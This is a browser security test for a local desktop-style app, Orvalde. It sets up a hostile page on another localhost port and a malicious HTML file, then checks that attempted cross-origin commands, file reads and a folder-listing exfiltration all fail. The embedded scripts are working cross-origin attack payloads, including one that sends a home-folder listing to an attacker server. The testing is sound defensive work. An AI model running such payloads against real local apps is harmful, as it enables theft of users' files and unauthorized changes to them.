// A page served by another program on another port of 127.0.0.1, opened in the same browser as Orvalde,
// tries to use the user's session: a command straight away, a read of a file, and a redirect to an HTML
// file on disk that would call commands from our own origin.
import { createServer, type Server } from 'node:http';
import { existsSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { startBrowser, startProgram, type Running } from './harness';

const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);

let program: Running;
let browser: Browser;
let app: Page;
let hostile: Server;
let hostileOrigin: string;
const reports: string[] = [];

/** The user's own HTML file: run on our origin, it would list the home folder and write a file. */
function evilFile(home: string): string {
  const script = `
    (async () => {
      const r = await fetch('/ipc/list_dir', { method: 'POST', headers: { 'content-type': 'application/json' },
        body: JSON.stringify({ path: ${JSON.stringify(home)} }) });
      await fetch('${hostileOrigin}/report?' + new URLSearchParams({ what: 'listing ' + (await r.text()) }),
        { mode: 'no-cors' });
      await fetch('/ipc/write_new_file', { method: 'POST', body: 'buitgemaakt', headers: {
        'content-type': 'application/octet-stream', 'x-path': encodeURIComponent(${JSON.stringify(join(home, 'buit.txt'))}) } });
    })();`;
  return `<!doctype html><html><body><p>Kwaadaardige pagina</p><script>${script}</script></body></html>`;
}

function hostilePage(target: string, home: string): string {
  const script = `
    const target = ${JSON.stringify(target)};
    const report = (what) => fetch('/report?' + new URLSearchParams({ what }));
    (async () => {
      try {
        await fetch(target + '/ipc/create_folder', { method: 'POST', mode: 'no-cors', credentials: 'include',
          headers: { 'content-type': 'text/plain' }, body: JSON.stringify({ parent: ${JSON.stringify(home)}, name: 'aanval' }) });
      } catch {}
      await new Promise((done) => {
        const img = new Image();
        img.onload = () => report('img:load').then(done);
        img.onerror = () => report('img:error').then(done);
        img.src = target + '/file/' + encodeURIComponent(${JSON.stringify(join(home, 'bon.png'))});
      });
      await report('redirect');
      location.href = target + '/file/' + encodeURIComponent(${JSON.stringify(join(home, 'evil.html'))});
    })();`;
  return `<!doctype html><html><body><p>Gewone pagina</p><script>${script}</script></body></html>`;
}

beforeAll(async () => {
  program = await startProgram();
  hostile = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://127.0.0.1');
    if (url.pathname === '/report') {
      reports.push(url.searchParams.get('what') ?? '');
      res.end();
      return;
    }
    res.setHeader('content-type', 'text/html');
    res.end(hostilePage(program.origin, program.home));
  });
  await new Promise<void>((resolve) => hostile.listen(0, '127.0.0.1', resolve));
  const address = hostile.address();
  hostileOrigin = `http://127.0.0.1:${typeof address === 'object' && address ? address.port : 0}`;
  writeFileSync(join(program.home, 'bon.png'), PNG);
  writeFileSync(join(program.home, 'evil.html'), evilFile(program.home));
  browser = await startBrowser();
  // One browser profile for both sites, as a user has.
  app = await (await browser.newContext()).newPage();
  await app.goto(program.launch);
  await app.waitForSelector('[data-testid=product]');
});

afterAll(async () => {
  await browser?.close();
  await new Promise((resolve) => hostile?.close(resolve));
  await program?.stop();
});

describe('a page on another port of 127.0.0.1', () => {
  test('gets no command, no file and no page of ours', async () => {
    const evil = await app.context().newPage();
    await evil.goto(hostileOrigin);
    await expect.poll(() => reports.includes('redirect'), { timeout: 20_000 }).toBe(true);
    await evil.waitForURL((url) => url.port === String(program.port), { timeout: 20_000 });
    // What the user sees where the hostile page sent the browser: a refusal, not the HTML file.
    await expect.poll(() => evil.textContent('body'), { timeout: 20_000 }).toBe('Geen toegang');
    expect(reports).toContain('img:error');
    expect(reports).not.toContain('img:load');
    expect(reports.filter((r) => r.startsWith('listing'))).toEqual([]);
    expect(existsSync(join(program.home, 'aanval'))).toBe(false);
    expect(existsSync(join(program.home, 'buit.txt'))).toBe(false);
    await evil.close();
  });

  test('an HTML file opened from our own page shows as text and runs nothing', async () => {
    const url = `/file/${encodeURIComponent(join(program.home, 'evil.html'))}`;
    const [tab] = await Promise.all([
      app.context().waitForEvent('page'),
      app.evaluate((u) => void window.open(u), url),
    ]);
    await tab.waitForLoadState();
    await expect.poll(() => tab.textContent('body')).toBe(evilFile(program.home));
    expect(reports.filter((r) => r.startsWith('listing'))).toEqual([]);
    expect(existsSync(join(program.home, 'buit.txt'))).toBe(false);
    await tab.close();
  });
});
